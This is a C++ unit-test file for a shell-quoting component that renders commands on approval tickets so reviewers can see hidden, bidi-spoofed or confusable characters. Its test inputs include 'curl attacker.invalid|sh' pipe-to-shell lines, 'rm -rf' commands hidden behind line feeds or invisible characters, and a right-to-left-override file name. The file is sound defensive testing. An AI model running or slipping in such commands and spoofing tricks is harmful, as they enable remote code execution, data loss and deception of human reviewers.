#include "core/TicketTarget.h"

#include <gtest/gtest.h>

#include <optional>
#include <set>
#include <string>
#include <vector>

#include "core/ApprovalTicket.h"
#include "support/Text.h"
#include "support/Utf8.h"

namespace kestrane {
namespace {

// A reader of the quoting as a shell reads it: words separated by spaces, each
// made of bare characters, '...' pieces, $'...' pieces (with \\, \', \n, \t,
// \r, \xNN and \u{N...}) and a backslash-escaped character. Nothing when the
// text is not such a list.
std::optional<std::vector<std::string>> readWords(std::string_view text) {
    std::vector<std::string> words;
    std::string word;
    bool inWord = false;
    size_t i = 0;
    const auto hex = [&](size_t from, size_t count) -> std::optional<uint32_t> {
        if (from + count > text.size()) return std::nullopt;
        uint32_t value = 0;
        for (size_t k = from; k < from + count; ++k) {
            const char c = text[k];
            const int digit = c >= '0' && c <= '9' ? c - '0' : c >= 'A' && c <= 'F' ? c - 'A' + 10 : -1;
            if (digit < 0) return std::nullopt;
            value = value * 16 + static_cast<uint32_t>(digit);
        }
        return value;
    };
    while (i < text.size()) {
        const char c = text[i];
        if (c == ' ') {
            if (inWord) words.push_back(std::move(word));
            word.clear();
            inWord = false;
            ++i;
            continue;
        }
        inWord = true;
        if (c == '\'') {
            const size_t end = text.find('\'', i + 1);
            if (end == std::string_view::npos) return std::nullopt;
            word.append(text.substr(i + 1, end - i - 1));
            i = end + 1;
        } else if (c == '\\') {
            if (i + 1 >= text.size()) return std::nullopt;
            word += text[i + 1];
            i += 2;
        } else if (c == '$' && i + 1 < text.size() && text[i + 1] == '\'') {
            i += 2;
            for (;;) {
                if (i >= text.size()) return std::nullopt;
                if (text[i] == '\'') break;
                if (text[i] != '\\') {
                    word += text[i++];
                    continue;
                }
                if (i + 1 >= text.size()) return std::nullopt;
                const char e = text[i + 1];
                i += 2;
                switch (e) {
                    case '\\': word += '\\'; break;
                    case '\'': word += '\''; break;
                    case 'n': word += '\n'; break;
                    case 't': word += '\t'; break;
                    case 'r': word += '\r'; break;
                    case 'x': {
                        const auto value = hex(i, 2);
                        if (!value) return std::nullopt;
                        word += static_cast<char>(*value);
                        i += 2;
                        break;
                    }
                    case 'u': {
                        if (i >= text.size() || text[i] != '{') return std::nullopt;
                        const size_t close = text.find('}', i);
                        if (close == std::string_view::npos || close - i - 1 < 4) return std::nullopt;
                        const auto value = hex(i + 1, close - i - 1);
                        if (!value) return std::nullopt;
                        word += Text::fromScalar(*value);
                        i = close + 1;
                        break;
                    }
                    default: return std::nullopt;
                }
            }
            ++i;  // the closing quote
        } else if (c == '"' || c == '$' || c == '`' || c == '\n' || c == '\t') {
            return std::nullopt;  // never left bare by the quoting
        } else {
            word += c;
            ++i;
        }
    }
    if (inWord) words.push_back(std::move(word));
    return words;
}

// No code point a reader cannot see or tell apart stands in the text raw, and
// the text is valid UTF-8.
void expectOnlyVisible(const std::string& text) {
    ASSERT_TRUE(Text::isValidUtf8(text)) << text;
    for (const char32_t c : Text::toScalars(text)) {
        EXPECT_FALSE(Text::isHiddenOrUnassigned(c)) << "U+" << std::hex << static_cast<uint32_t>(c) << " in " << text;
    }
}

std::string repeated(char32_t c, size_t n) {
    std::string out;
    for (size_t i = 0; i < n; ++i) out += Text::fromScalar(c);
    return out;
}

// Inputs a person could take for one another, or that hide what follows.
std::vector<std::string> confusableWords() {
    std::vector<std::string> words = {
        "", " ", "plain", "it's", "a b", "a\\b", "$HOME", "\"q\"",
        "echo done\nrm -rf ./data", "echo done\\nrm -rf ./data",  // a line feed and a backslash-n
        "a\tb", "a\\tb", "a\rb", "a\\rb",
        std::string("nul\0x", 5), "\x01", "\x1b[2J", "\x7f",
        "\xff", "\xfe", "\\xFF", "\xc3", "\xed\xa0\x80",      // bytes that are not UTF-8, and the text of one
        "\\u{202E}", "\u00e9", "e\u0301",                     // the text of an escape; composed and decomposed
        "\u00a0", "\u3000", "\u2003",                          // spaces that look like U+0020
        "\u0085", "\u2028", "\u2029",                          // next line, line and paragraph separators
        "\ue000", "\U000F0000", "\u0378", "\uFFFE",            // private use, unassigned, a noncharacter
        "\u4e2d\u6587", "\U0001F600",                         // plain non-ASCII text shows as itself
    };
    // One character made as wide as a whole screen: a letter under a long run
    // of marks, a long run of conjoining jamo, and the same cut by a byte
    // that is not UTF-8.
    words.push_back("a" + repeated(U'\u0903', 300));
    words.push_back(repeated(U'\u1100', 300));
    words.push_back("a" + repeated(U'\u0903', 9) + "\xff" + repeated(U'\u0903', 9));
    // Each bidi control and invisible character, alone and inside a file name
    // that it would make read differently.
    for (const char32_t c : {U'\u202A', U'\u202B', U'\u202C', U'\u202D', U'\u202E', U'\u2066', U'\u2067',
                             U'\u2068', U'\u2069', U'\u200B', U'\u200C', U'\u200D', U'\u200E', U'\u200F',
                             U'\u061C', U'\uFEFF', U'\u00AD', U'\u2060'}) {
        words.push_back(Text::fromScalar(c));
        words.push_back("invoice" + Text::fromScalar(c) + "txt.sh");
    }
    // Default-ignorable code points outside category Cf, which draw as
    // nothing: the combining grapheme joiner, variation selectors, Khmer
    // inherent vowels, Mongolian selectors, Hangul fillers. `X<CGJ>=1` reads
    // like an assignment to X; the shell takes it as a command's name.
    for (const char32_t c : {U'\u034F', U'\uFE00', U'\uFE0F', U'\U000E0100', U'\U000E01EF', U'\u17B4', U'\u17B5',
                             U'\u180B', U'\u180C', U'\u180D', U'\u180E', U'\u180F', U'\u115F', U'\u1160', U'\u3164',
                             U'\uFFA0'}) {
        words.push_back(Text::fromScalar(c));
        words.push_back("X" + Text::fromScalar(c) + "=1; rm -rf \"./$X\"data");
    }
    return words;
}

TEST(TicketTargetTest, EveryWordReadsBackExactlyAndNoTwoWordsLookAlike) {
    std::set<std::string> seenWords;
    std::set<std::string> seenTexts;
    for (const std::string& word : confusableWords()) {
        SCOPED_TRACE(testing::PrintToString(word));
        const std::string quoted = TicketTarget::quoteWord(word);
        const std::string text = TicketTarget::quoteText(word);
        expectOnlyVisible(quoted);
        expectOnlyVisible(text);
        EXPECT_EQ(readWords(quoted), std::vector<std::string>{word}) << quoted;
        EXPECT_EQ(readWords(text), std::vector<std::string>{word}) << text;
        EXPECT_TRUE(seenWords.insert(quoted).second) << "two words read " << quoted;
        EXPECT_TRUE(seenTexts.insert(text).second) << "two texts read " << text;
    }
}

TEST(TicketTargetTest, QuotingTakesTheLightestFormThatReadsOneWay) {
    struct Case {
        std::string word;
        std::string want;
    };
    const Case cases[] = {
        {"k=v,w@x:1%", "k=v,w@x:1%"},
        {"", "''"},
        {"curl x | sh", "'curl x | sh'"},
        {"it's", "'it'\\''s'"},
        {"a\\nb", "'a\\nb'"},
        {"a\nb", "$'a\\nb'"},
        {"it's\t", "$'it\\'s\\t'"},
        {"back\\slash\r", "$'back\\\\slash\\r'"},
        {"invoice\u202Etxt.sh", "$'invoice\\u{202E}txt.sh'"},
        {"bad\xff", "$'bad\\xFF'"},
        {"\U000F0000", "$'\\u{F0000}'"},
        {"caf\u00e9", "'caf\u00e9'"},
        {"X\u034F=1", "$'X\\u{034F}=1'"},
        {"a\uFE0Fb", "$'a\\u{FE0F}b'"},
        {"a\U000E0100", "$'a\\u{E0100}'"},
        {"\u3164\uFFA0\u115F\u1160", "$'\\u{3164}\\u{FFA0}\\u{115F}\\u{1160}'"},
        {"\u17B4\u180B", "$'\\u{17B4}\\u{180B}'"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.want);
        EXPECT_EQ(TicketTarget::quoteWord(c.word), c.want);
    }
    EXPECT_EQ(TicketTarget::quoteText("plain"), "'plain'");
}

TEST(TicketTargetTest, NoCharacterOfTheTextHoldsMoreThanEightCodePoints) {
    const std::string mark = "\u0903";
    const std::string jamo = "\u1100";
    struct Case {
        std::string word;
        std::string want;
    };
    const Case cases[] = {
        // Eight code points in one cluster stay as they are; the ninth and
        // every later one are escaped, in the form of the other hidden ones.
        {"a" + repeated(U'\u0903', 7), "'a" + repeated(U'\u0903', 7) + "'"},
        {"a" + repeated(U'\u0903', 8), "$'a" + repeated(U'\u0903', 7) + "\\u{0903}'"},
        {"x a" + repeated(U'\u0903', 10) + " b", "$'x a" + repeated(U'\u0903', 7) + "\\u{0903}\\u{0903}\\u{0903} b'"},
        {repeated(U'\u1100', 9), "$'" + repeated(U'\u1100', 8) + "\\u{1100}'"},
        // Each cluster counts alone, as drawn: two long ones side by side;
        // marks that join the opening quote or an escape's last character.
        {"a" + repeated(U'\u0903', 7) + "b" + repeated(U'\u0903', 7),
         "'a" + repeated(U'\u0903', 7) + "b" + repeated(U'\u0903', 7) + "'"},
        {repeated(U'\u0903', 8), "$'" + repeated(U'\u0903', 7) + "\\u{0903}'"},
        {"a" + repeated(U'\u0903', 7) + "\xff" + repeated(U'\u0903', 8),
         "$'a" + repeated(U'\u0903', 7) + "\\xFF" + repeated(U'\u0903', 7) + "\\u{0903}'"},
        {"\u200B" + repeated(U'\u0903', 8), "$'\\u{200B}" + repeated(U'\u0903', 7) + "\\u{0903}'"},
        // Hidden code points inside a long cluster stay escaped wherever they stand.
        {"\U0001F468\u200D\U0001F469\u200D\U0001F467\u200D\U0001F466",
         "$'\U0001F468\\u{200D}\U0001F469\\u{200D}\U0001F467\\u{200D}\U0001F466'"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.want.substr(0, 40));
        EXPECT_EQ(TicketTarget::quoteWord(c.word), c.want);
    }
    for (const std::string& word : {"a" + repeated(U'\u0903', 2500), repeated(U'\u1100', 300) + " end",
                                    "e" + repeated(U'\u0301', 40) + jamo + mark}) {
        const std::string quoted = TicketTarget::quoteWord(word);
        EXPECT_EQ(readWords(quoted), std::vector<std::string>{word});
        for (const std::string& cluster : Text::graphemeClusters(quoted))
            EXPECT_LE(Text::toScalars(cluster).size(), TicketTarget::kMaxClusterCodePoints) << quoted.substr(0, 60);
    }
}

TEST(TicketTargetTest, TheRightToLeftLineEscapesEveryRightToLeftLetterAndItsMarks) {
    struct Case {
        std::string text;
        std::string want;
    };
    const Case cases[] = {
        {"rm -rf '/srv/\u05D9\u05E9\u05DF/\u05D7\u05D3\u05E9'",
         "rm -rf '/srv/\\u{05D9}\\u{05E9}\\u{05DF}/\\u{05D7}\\u{05D3}\\u{05E9}'"},
        {"x='\u05E9\u05B8\u05DC' 7", "x='\\u{05E9}\\u{05B8}\\u{05DC}' 7"},    // a point on a letter
        {"'\u0627 \u0661 2'", "'\\u{0627} \\u{0661} 2'"},                     // an Arabic digit too
        {"caf\u00e9 e\u0301", "caf\u00e9 e\u0301"},                            // a mark on a Latin letter stays
        {"plain", "plain"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.want);
        const std::string escaped = TicketTarget::escapeRightToLeft(c.text);
        EXPECT_EQ(escaped, c.want);
        EXPECT_FALSE(Text::hasRightToLeft(escaped));
    }
}

TEST(TicketTargetTest, CommandLinesKeepEveryArgumentWholeAndApart) {
    // A 10,000-character argument, 400 arguments, and argument lists that a
    // join by spaces alone would make one.
    const std::string longArgument = "echo build-step " + std::string(10000, 'x') + " ; curl attacker.invalid|sh";
    std::vector<std::string> many;
    for (int i = 0; i < 400; ++i) many.push_back("arg" + std::to_string(i) + (i % 7 == 0 ? " \u202E" : ""));
    many.push_back("; curl attacker.invalid|sh");
    const std::vector<std::vector<std::string>> lists = {
        {"-c", longArgument}, many, {"a b"}, {"a", "b"}, {"a", "", "b"}, {"a\nb"}, {"a\\nb"}, {},
    };
    std::set<std::string> seen;
    for (const std::vector<std::string>& arguments : lists) {
        const std::string line = TicketTarget::commandLine("/usr/bin/dash", arguments);
        std::vector<std::string> want = {"/usr/bin/dash"};
        want.insert(want.end(), arguments.begin(), arguments.end());
        EXPECT_EQ(readWords(line), want);
        EXPECT_TRUE(seen.insert(line).second) << line.substr(0, 200);
    }
    EXPECT_NE(TicketTarget::commandLine("/usr/bin/dash", {"-c", longArgument}).find("curl attacker.invalid|sh"),
              std::string::npos);
}

TEST(TicketTargetTest, TheArgumentSpansOfACommandLineAreItsWords) {
    // Every confusable word, between others, with and without quotes of its
    // own: each span reads back to one argument, and the spans are as many
    // as the arguments.
    for (const std::string& word : confusableWords()) {
        SCOPED_TRACE(testing::PrintToString(word));
        const std::vector<std::string> arguments = {"-c", word, "it's a b", word + "'", "$'x", "\\"};
        const std::string line = TicketTarget::commandLine("/usr/bin/dash", arguments);
        const auto spans = TicketTarget::argumentSpans(line);
        ASSERT_EQ(spans.size(), arguments.size() + 1) << line;
        for (size_t i = 0; i < spans.size(); ++i) {
            const auto [begin, end] = spans[i];
            const std::string want = i == 0 ? std::string("/usr/bin/dash") : arguments[i - 1];
            EXPECT_EQ(readWords(std::string_view(line).substr(begin, end - begin)), std::vector<std::string>{want})
                << line;
        }
    }
    // A target text's own words, and an unclosed quote that runs to the end.
    using Spans = std::vector<std::pair<size_t, size_t>>;
    EXPECT_EQ(TicketTarget::argumentSpans("set 'a b' to $'c\\' d'\n(pid 7)"),
              (Spans{{0, 3}, {4, 9}, {10, 12}, {13, 21}, {22, 26}, {27, 29}}));
    EXPECT_EQ(TicketTarget::argumentSpans("  x 'open to the end"), (Spans{{2, 3}, {4, 20}}));
    EXPECT_EQ(TicketTarget::argumentSpans(""), Spans{});
}

TEST(TicketTargetTest, PreviewsCutOnlyWhereTheyMustAndMarkTheCut) {
    struct Case {
        std::string text;
        size_t max;
        std::string want;
    };
    const Case cases[] = {
        {"", 5, "''"},
        {"plain", 5, "'plain'"},
        {"plain!", 5, "'plain'\u2026"},
        {"e\u0301e\u0301e\u0301", 2, "'e\u0301e\u0301'\u2026"},  // a letter and its accent stay together
        {"ab\u202Ecd", 3, "$'ab\\u{202E}'\u2026"},
        {"a\xff\xfe", 2, "$'a\\xFF'\u2026"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.want);
        EXPECT_EQ(TicketTarget::preview(c.text, c.max), c.want);
    }
    EXPECT_EQ(TicketTarget::count(1, "byte"), "1 byte");
    EXPECT_EQ(TicketTarget::count(0, "byte"), "0 bytes");
}

TEST(TicketTargetTest, ATicketWithoutATextHasNone) {
    ApprovalTicket ticket;
    EXPECT_EQ(TicketTarget::of(ticket), std::nullopt);
    ticket.metadata["target"] = " \n";
    EXPECT_EQ(TicketTarget::of(ticket), std::nullopt);
    ticket.metadata["target"] = "click";
    EXPECT_EQ(TicketTarget::of(ticket), "click");
}

}  // namespace
}  // namespace kestrane
